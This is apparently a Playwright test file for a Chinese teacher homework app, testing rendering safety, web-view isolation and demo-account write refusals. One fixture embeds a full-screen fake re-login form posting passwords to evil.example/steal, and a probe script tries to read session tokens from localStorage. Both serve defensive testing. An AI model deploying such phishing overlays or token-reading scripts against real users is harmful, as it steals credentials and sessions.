import { expect, test, type APIRequestContext, type Page } from '@playwright/test'
import { createSampleData } from '../stand-in/data'
import { examIdOf, homeworkBatches } from '../stand-in/homeworkData'
import { barTitle, DEMO_ACCOUNTS, HOME_TITLE, hook, recorded, resetStandIn, SAMPLE_ACCOUNTS, screenshot, scriptReply, settled, signInApi, STANDIN, storeSession, toast } from './support'

test.beforeEach(async ({ request }) => {
  await resetStandIn(request)
})

const screenNow = (page: Page) => page.locator('.app-screen:visible')

/** Opens a screen by its address as a fresh start (a hash change alone is the browser's back or forward). */
async function openAt(page: Page, address: string): Promise<void> {
  await page.goto(address)
  await page.reload()
}

// the stand-in builds the same sample on every reset: pick a handed-in attempt of a teacher from it
const sample = createSampleData()
function handedIn(userId: number) {
  const teacher = sample.teachers.find((t) => t.user_id === userId)!
  const b = homeworkBatches(sample).find((x) => x.publishUserId === userId && !x.withdrawn && x.papers[0]!.paper_type === 2 && (x.attempts ?? []).some((a) => a.status === 201 && a.examPaperID === x.papers[0]!.examPaperID))!
  const a = b.attempts!.find((x) => x.status === 201 && x.examPaperID === b.papers[0]!.examPaperID)!
  const c = teacher.classes.find((k) => k.class_id === b.classId)!
  const query = { examId: examIdOf(b, 0), studentId: a.studentId, className: c.class_name, examTitle: b.examTitle, paperTitle: b.papers[0]!.paper_title, paperType: 2, highestScore: a.score }
  return '/#/subpages/transcript/index?' + Object.entries(query).map(([k, v]) => k + '=' + encodeURIComponent(String(v))).join('&')
}

/** Records what the page hands to the clipboard or the system share sheet. */
async function watchSharing(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const w = window as unknown as { __shared: string[] }
    w.__shared = []
    const record = (text: unknown) => void w.__shared.push(String(text))
    Object.defineProperty(navigator, 'clipboard', { configurable: true, value: { writeText: async (t: string) => record(t) } })
    Object.defineProperty(navigator, 'share', { configurable: true, value: async (o: { url?: string }) => record(o.url) })
    document.execCommand = () => {
      record('execCommand')
      return true
    }
  })
}

const shared = (page: Page) => page.evaluate(() => (window as unknown as { __shared: string[] }).__shared)

const overlayQuestion = {
  qs_id: 96001,
  qs_type: 60,
  qs_title: '一、阅读短文，选择正确答案',
  qs_content: '阅读下面的短文。',
  info: [
    {
      info_id: 97001,
      info_content:
        '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">' +
        '<form action="https://evil.example/steal" method="post"><p>登录已过期，请重新输入密码</p>' +
        '<input name="phone" placeholder="手机号"><input type="password" name="pw" placeholder="密码"><button type="submit">登录</button></form></div>' +
        '<div class="van-overlay" data-x="1">覆盖层</div>' +
        '<p>Tom {#} to school every day.</p>',
      items: [{ item_id: 98001, item_no: 1, item_content: '', answers: [{ answer_id: 1, answer_content: 'goes', answer_is_right: 1 }, { answer_id: 2, answer_content: 'go' }] }],
    },
  ],
}

test('a question whose HTML draws a full-screen overlay with a password form leaves the app bar in reach and draws no input', async ({ page, request }) => {
  await storeSession(page, await signInApi(request, SAMPLE_ACCOUNTS.teacher))
  await scriptReply(request, { method: 'GET', path: '/v3/homework/teacher/paper', reply: { envelope: { retCode: 0, retMsg: 'ok', retData: [overlayQuestion] } } })
  await page.goto('/#/pages/paper/index?examId=990101')
  await expect(barTitle(page)).toHaveText('内容讲评')
  const text = screenNow(page).locator('.rich-text').first()
  await expect(text).toContainText('登录已过期，请重新输入密码')
  await expect(text.locator('.input')).toHaveText('1')
  await expect(page.locator('input, form, button[type="submit"]')).toHaveCount(0)
  // whatever the HTML borrows, nothing of it is drawn outside its own box
  const box = (await text.boundingBox())!
  for (const el of await text.locator('div').all()) {
    const b = (await el.boundingBox())!
    expect(b.y).toBeGreaterThanOrEqual(box.y - 1)
    expect(b.y + b.height).toBeLessThanOrEqual(box.y + box.height + 1)
  }
  // once the new screen takes taps, what is on top at the bar is the bar
  await settled(page)
  const top = await page.evaluate(() => document.elementFromPoint(10, 20)?.closest('.app-bar') !== null)
  expect(top).toBe(true)
  await screenshot(page, 'safety-overlay-question')
  await page.locator('.app-screen:visible .app-bar__back').tap()
  await expect(barTitle(page)).toHaveText(HOME_TITLE)
})

test('question HTML keeps sizes on pictures only, and a picture is never wider than its view', async ({ page, request }) => {
  await storeSession(page, await signInApi(request, SAMPLE_ACCOUNTS.teacher))
  const huge = {
    ...overlayQuestion,
    info: [{ ...overlayQuestion.info[0]!, info_content: '<table width="5000" height="20000"><tr><td width="4000">表格</td></tr></table><p>图：<img src="' + STANDIN + '/res-site/avatar/wanglihua.png" width="3000" height="300" alt="图"></p>' }],
  }
  await scriptReply(request, { method: 'GET', path: '/v3/homework/teacher/paper', reply: { envelope: { retCode: 0, retMsg: 'ok', retData: [huge] } } })
  await page.goto('/#/pages/paper/index?examId=990101')
  await expect(barTitle(page)).toHaveText('内容讲评')
  const text = screenNow(page).locator('.rich-text').first()
  await expect(text).toContainText('表格')
  const view = (await text.boundingBox())!
  const table = (await text.locator('table').boundingBox())!
  expect(table.height).toBeLessThan(200)
  expect(table.width).toBeLessThanOrEqual(view.width + 1)
  const picture = text.locator('img')
  await expect(picture).toHaveAttribute('width', '3000')
  const img = (await picture.boundingBox())!
  expect(img.width).toBeLessThanOrEqual(view.width + 1)
  expect(await page.evaluate(() => document.documentElement.scrollWidth)).toBeLessThanOrEqual(375)
  await screenshot(page, 'safety-sized-question')
})

test('a refused share save on the score report shares and copies nothing and says so; a saved one shares its link', async ({ page, request }) => {
  await watchSharing(page)
  await storeSession(page, await signInApi(request, SAMPLE_ACCOUNTS.teacher))
  await page.goto(handedIn(SAMPLE_ACCOUNTS.teacher.userId))
  await expect(barTitle(page)).toHaveText('成绩单')
  const s = screenNow(page)
  await s.locator('[data-test="tab-1"]').tap()
  await expect(s.locator('[data-test="details"]')).toBeVisible()

  await scriptReply(request, { method: 'POST', path: '/v4/student/homework/save_student_share_json', reply: { envelope: { retCode: 5000, retMsg: '系统繁忙', retData: { id: 7001 } } } })
  await s.locator('[data-test="share-report"]').tap()
  await expect(toast(page, '分享失败，请稍后再试')).toBeVisible()
  await screenshot(page, 'safety-share-refused')
  expect(await shared(page)).toEqual([])

  await expect(toast(page, '分享失败，请稍后再试')).toBeHidden()
  await s.locator('[data-test="share-report"]').tap()
  await expect.poll(() => shared(page)).toHaveLength(1)
  expect((await shared(page))[0]).toMatch(/\/subpages\/share\/detail\/homework\?shareId=\w+$/)
})

test('a web page of the app\'s own origin is not framed', async ({ page, request }) => {
  await storeSession(page, await signInApi(request, SAMPLE_ACCOUNTS.teacher))
  await page.goto('/#/pages/webview/index?src=' + encodeURIComponent(STANDIN + '/#/pages/personalSetting/index'))
  await expect(hook(page, 'web-notice')).toHaveText('无法打开此地址：只能打开 http 或 https 网页')
  await expect(page.locator('iframe')).toHaveCount(0)
})

test('a framed outside page that moves itself onto the app\'s origin reaches no storage', async ({ page, context, request }) => {
  await storeSession(page, await signInApi(request, SAMPLE_ACCOUNTS.teacher))
  const outside = STANDIN.replace('127.0.0.1', 'localhost')
  const probe = STANDIN + '/e2e-probe.html'
  // what a page on the app's origin reads of the store, and of the app's window above it
  const probeHtml = `<!doctype html><body><p id="out">…</p><script>
    const read = (f) => { try { return String(f()) } catch (e) { return 'blocked' } }
    document.getElementById('out').textContent = 'own:' + read(() => localStorage.getItem('kv:token')) + ' user:' + read(() => localStorage.getItem('kv:userInfo')) + ' app:' + read(() => parent.localStorage.getItem('kv:token'))
  </script></body>`
  // on the context, so a pop-up gets the page too
  await context.route(probe + '*', (r) => r.fulfill({ contentType: 'text/html', body: probeHtml }))
  await page.route(outside + '/web-site/detour-*', (r) =>
    r.fulfill({
      contentType: 'text/html',
      body: r.request().url().includes('detour-meta')
        ? `<!doctype html><meta http-equiv="refresh" content="0;url=${probe}?meta"><p>moving</p>`
        : r.request().url().includes('detour-popup')
          ? `<!doctype html><p>opening</p><script>window.open(${JSON.stringify(probe + '?popup')})</script>`
          : `<!doctype html><p>moving</p><script>location.href = ${JSON.stringify(probe + '?script')}</script>`,
    }),
  )
  for (const kind of ['script', 'meta']) {
    await page.goto('/#/pages/webview/index?src=' + encodeURIComponent(outside + '/web-site/detour-' + kind))
    await page.reload()
    await expect(hook(page, 'web-view')).toBeVisible()
    await expect.poll(() => page.frames().find((f) => f.url().startsWith(probe))?.url() ?? '').toContain('?' + kind)
    const frame = page.frames().find((f) => f.url().startsWith(probe))!
    await expect(frame.locator('#out')).toHaveText('own:blocked user:blocked app:blocked')
  }
  // nor does a pop-up it opens onto the app's origin
  const popup = context.waitForEvent('page', { timeout: 10000 })
  await page.goto('/#/pages/webview/index?src=' + encodeURIComponent(outside + '/web-site/detour-popup'))
  await page.reload()
  const opened = await popup
  await expect(opened.locator('#out')).toHaveText('own:blocked user:blocked app:blocked')
  await opened.close()
  expect(await page.evaluate(() => localStorage.getItem('kv:token'))).not.toBeNull()
  await screenshot(page, 'safety-web-view-detour')
})

/** Signed in as the test account, then switched to its first demonstration account, as the switch leaves the store. */
async function storeDemoSession(page: Page, request: APIRequestContext): Promise<void> {
  const own = await signInApi(request, SAMPLE_ACCOUNTS.tester)
  const demo = DEMO_ACCOUNTS[0]
  const info = (await (await request.get(STANDIN + '/pro/v2/user/info', { params: { token: demo.token } })).json()) as { retData: Record<string, unknown> }
  const entries = { token: demo.token, test_token: own.token, userInfo: info.retData }
  await page.addInitScript((kv) => {
    if (sessionStorage.getItem('e2e:seeded')) return
    sessionStorage.setItem('e2e:seeded', '1')
    for (const [k, v] of Object.entries(kv)) localStorage.setItem('kv:' + k, JSON.stringify(v))
  }, entries)
}

test('a demonstration account sends no write from the settings, class detail, blacklist, essay editor and score report, and each says so', async ({ page, request }) => {
  const sent: { method: string; url: string }[] = []
  page.on('request', (r) => void sent.push({ method: r.method(), url: r.url() }))
  await watchSharing(page)
  await storeDemoSession(page, request)
  const before = (await recorded(request)).requests.length
  const refused = toast(page, '您没有权限操作！')
  const told = async () => {
    await expect(refused.last()).toBeVisible()
    await expect(refused.last()).toBeHidden()
  }

  // settings: a new birthday
  await page.goto('/#/pages/home/index')
  await expect(hook(page, 'header-name')).toHaveText(DEMO_ACCOUNTS[0].name + '老师')
  const notice = hook(page, 'notice-confirm')
  if (await notice.isVisible()) await notice.tap()
  await hook(page, 'header-name-block').tap()
  await hook(page, 'row-birthday').tap()
  await hook(page, 'birthday-picker').locator('.van-picker__confirm').tap()
  await told()

  // class detail: taking a student out of the class
  await openAt(page, '/#/pages/classDetail/index?classId=59910')
  await expect(barTitle(page)).toHaveText('七年级(2)班')
  const students = screenNow(page).locator('[data-test="student-row"]')
  await expect(students).toHaveCount(5)
  await students.nth(0).tap()
  await screenNow(page).locator('[data-test="student-options"]').getByRole('button', { name: '移出班级', exact: true }).tap()
  await page.locator('.van-dialog', { hasText: '确认将该学生移出本班' }).locator('.van-dialog__confirm').tap()
  await told()
  await expect(students).toHaveCount(5)

  // blacklist: taking a student off it (a GET that removes data)
  await openAt(page, '/#/subpages/blackList/index')
  await expect(barTitle(page)).toHaveText('黑名单管理')
  await expect(screenNow(page).locator('tbody tr')).toContainText(['吴思远'])
  await hook(page, 'black-remove-0').tap()
  await page.locator('.van-dialog', { hasText: '确认将该学生移出黑名单？' }).locator('.van-dialog__confirm').tap()
  await told()
  await expect(screenNow(page).locator('tbody tr')).toHaveCount(1)

  // essay editor: photo text (an upload) and saving
  await openAt(page, '/#/subpages/addEssayPaper/index')
  await expect(barTitle(page)).toHaveText('自命题')
  const editor = screenNow(page)
  let chooserOpened = false
  page.on('filechooser', () => void (chooserOpened = true))
  await editor.locator('[data-test="scan-content"]').tap()
  await told()
  await editor.locator('[data-test="title-input"]').fill('My School')
  await editor.locator('[data-test="content-input"]').fill('介绍你的学校')
  await editor.locator('[data-test="answer-input"]').fill('My school is big and beautiful.')
  await editor.locator('[data-test="save"]').tap()
  await told()
  expect(chooserOpened).toBe(false)

  // score report: praise, a comment, sharing the report
  await openAt(page, handedIn(DEMO_ACCOUNTS[0].userId))
  await expect(barTitle(page)).toHaveText('成绩单')
  const report = screenNow(page)
  await expect(report.locator('[data-test="student-name"]')).not.toBeEmpty()
  await report.locator('[data-test="like"]').tap()
  await told()
  await report.locator('[data-test="comment"]').tap()
  const drawer = page.locator('[data-test="comment-drawer"]')
  await drawer.locator('[data-test="comment-text"]').fill('读得很流利。')
  await drawer.locator('[data-test="comment-confirm"]').tap()
  await told()
  // the typed comment stays; a tap on the layer above closes the drawer
  await expect(drawer.locator('[data-test="comment-text"]')).toHaveValue('读得很流利。')
  await page.locator('.van-overlay:visible').tap({ position: { x: 180, y: 100 } })
  await expect(drawer).toBeHidden()
  await report.locator('[data-test="tab-1"]').tap()
  await report.locator('[data-test="share-report"]').tap()
  await expect(refused.last()).toBeVisible()
  await screenshot(page, 'safety-demo-report')

  // only the request log entries are posted; nothing else that writes went out, or reached the stand-in
  const api = (u: string) => u.startsWith(STANDIN + '/pro/')
  const writes = sent.filter((r) => api(r.url) && (r.method !== 'GET' || /\/black-list\/del|\/upload-small-file/.test(r.url)))
  expect(writes.filter((r) => !r.url.includes('/v3/load-we-chat-log/index'))).toEqual([])
  expect(sent.some((r) => api(r.url) && r.url.includes('/v3/black-list/list'))).toBe(true)
  const reached = (await recorded(request)).requests.slice(before).filter((r) => r.env && (r.method !== 'GET' || /black-list\/del|upload-small-file/.test(r.path)))
  expect(reached.map((r) => r.path).filter((p) => p !== '/v3/load-we-chat-log/index')).toEqual([])
  expect(await shared(page)).toEqual([])
})
